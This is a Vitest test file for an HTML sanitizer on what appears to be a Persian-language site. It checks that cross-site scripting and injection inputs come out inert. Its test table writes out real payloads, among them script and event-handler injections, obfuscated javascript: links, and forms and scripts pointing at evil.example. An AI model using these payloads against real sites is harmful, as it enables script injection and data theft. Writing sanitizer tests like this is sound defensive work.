import { describe, expect, it } from 'vitest';
import { sanitizePageHtml } from './safe_html';

/** The sanitized HTML as a tree, to look for anything that could still act. */
function sanitizedTree(html: string): HTMLElement {
  const holder = document.createElement('div');
  holder.innerHTML = sanitizePageHtml(html);
  return holder;
}

const ACTIVE_ELEMENTS =
  'script, style, iframe, frame, object, embed, form, input, button, textarea, select, svg, math, ' +
  'link, meta, base, template, noscript, video, audio, source';

/** Everything in the tree that could run, reach out unasked, navigate or restyle the app. */
function whatStaysActive(tree: HTMLElement): string[] {
  const found: string[] = [...tree.querySelectorAll(ACTIVE_ELEMENTS)].map((e) => `<${e.localName}>`);
  for (const element of tree.querySelectorAll('*')) {
    for (const { name, value } of element.attributes) {
      if (/^on/i.test(name) || ['style', 'class', 'id', 'srcset', 'action', 'formaction'].includes(name)) {
        found.push(`${element.localName}[${name}]`);
      }
      if (['href', 'src', 'xlink:href'].includes(name) && !/^(https?:|mailto:|tel:)/i.test(value.trim())) {
        found.push(`${element.localName}[${name}=${value}]`);
      }
    }
    if (element.localName === 'img' && !/^https?:/i.test(element.getAttribute('src') ?? '')) {
      found.push('img without a web address');
    }
  }
  return found;
}

describe('sanitizePageHtml', () => {
  it.each([
    ['a script tag', '<p>متن</p><script>window.ran = true</script>'],
    ['a script in upper case', '<SCRIPT SRC="https://evil.example/x.js"></SCRIPT>'],
    ['an onerror handler', '<img src="x" onerror="window.ran = true">'],
    ['a handler on a harmless tag', '<p onclick="window.ran = true" onmouseover="x()">متن</p>'],
    ['a javascript: link', '<a href="javascript:window.ran = true">بزنید</a>'],
    ['a javascript: link in entities', '<a href="jav&#x61;script&colon;alert(1)">بزنید</a>'],
    ['a javascript: link split by a tab', '<a href="java\tscript:alert(1)">بزنید</a>'],
    ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">بزنید</a>'],
    ['a data: picture', '<img src="data:image/svg+xml,<svg onload=alert(1)>">'],
    ['a relative picture', '<img src="/api/account/info">'],
    ['an svg holding a script', '<svg><script>alert(1)</script><circle r="5" onload="alert(1)"/></svg>'],
    ['an svg link', '<svg><a xlink:href="javascript:alert(1)"><text>بزنید</text></a></svg>'],
    ['an iframe', '<iframe src="https://evil.example" srcdoc="<script>alert(1)</script>"></iframe>'],
    ['a form', '<form action="https://evil.example"><input name="code"><button>ارسال</button></form>'],
    ['a button that submits elsewhere', '<button formaction="https://evil.example">ارسال</button>'],
    [
      'css that covers the page',
      '<div style="position:fixed;inset:0;z-index:99999;background:red">تخفیف!</div>',
    ],
    [
      'a style sheet',
      '<style>body { display: none }</style><link rel="stylesheet" href="https://e.x/a.css">',
    ],
    ['a class of the app', '<div class="MuiBackdrop-root MuiModal-backdrop">پوشش</div>'],
    ['an id that shadows a global', '<img name="appData" id="appData" src="https://tiloka.ir/a.png">'],
    ['a refresh elsewhere', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
    ['a base address', '<base href="https://evil.example/"><a href="page">بزنید</a>'],
    ['an object and an embed', '<object data="https://e.x/a.swf"></object><embed src="https://e.x/b">'],
    [
      'a picture set from elsewhere',
      '<img src="https://tiloka.ir/a.png" srcset="https://evil.example/b.png 2x">',
    ],
    ['a template holding a script', '<template><script>alert(1)</script></template>'],
    ['a nested encoding', '&lt;script&gt;alert(1)&lt;/script&gt;<p>&lt;img src=x onerror=alert(1)&gt;</p>'],
    [
      'markup broken across comments',
      '<scr<!-- -->ipt>alert(1)</scr<!-- -->ipt><a href="&#106;avascript:alert(1)">x</a>',
    ],
    ['a mutation through noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ])('leaves nothing active of %s', (_case, html) => {
    expect(whatStaysActive(sanitizedTree(html))).toEqual([]);
  });

  it('keeps escaped markup as the text it is', () => {
    expect(sanitizedTree('<p>&lt;script&gt;alert(1)&lt;/script&gt;</p>').textContent).toBe(
      '<script>alert(1)</script>',
    );
  });

  it.each([
    ['headings and paragraphs', '<h2>قوانین</h2><p>متن اول</p><h3>بخش</h3>'],
    ['lists', '<ul><li>یک</li><li>دو</li></ul><ol><li>اول</li></ol>'],
    ['bold and italic', '<p><strong>مهم</strong> و <b>پررنگ</b>، <em>تاکید</em> و <i>کج</i></p>'],
    ['web links', '<a href="https://tiloka.ir/rules/">قوانین</a> <a href="http://tiloka.ir/">سایت</a>'],
    ['phone and mail links', '<a href="tel:02112345678">تماس</a> <a href="mailto:info@tiloka.ir">ایمیل</a>'],
    [
      'tables',
      '<table><caption>کرایه</caption><thead><tr><th>مسیر</th></tr></thead><tbody><tr><td colspan="2">تهران</td></tr></tbody></table>',
    ],
    ['line breaks and rules', '<p>یک<br>دو</p><hr>'],
  ])('keeps %s as they are', (_case, html) => {
    expect(sanitizePageHtml(html)).toBe(html);
  });

  it('keeps a picture from a web address, asking for it without a referrer', () => {
    const image = sanitizedTree('<img src="https://tiloka.ir/uploads/a.png" alt="نقشه">').querySelector(
      'img',
    );
    expect(image?.getAttribute('src')).toBe('https://tiloka.ir/uploads/a.png');
    expect(image?.getAttribute('alt')).toBe('نقشه');
    expect(image?.getAttribute('referrerpolicy')).toBe('no-referrer');
  });

  it('keeps the words of what it removes, without the markup', () => {
    const tree = sanitizedTree('<div style="position:fixed">تخفیف</div><a href="javascript:x()">بزنید</a>');
    expect(tree.textContent).toBe('تخفیفبزنید');
    expect(tree.querySelector('a')?.hasAttribute('href')).toBe(false);
  });
});
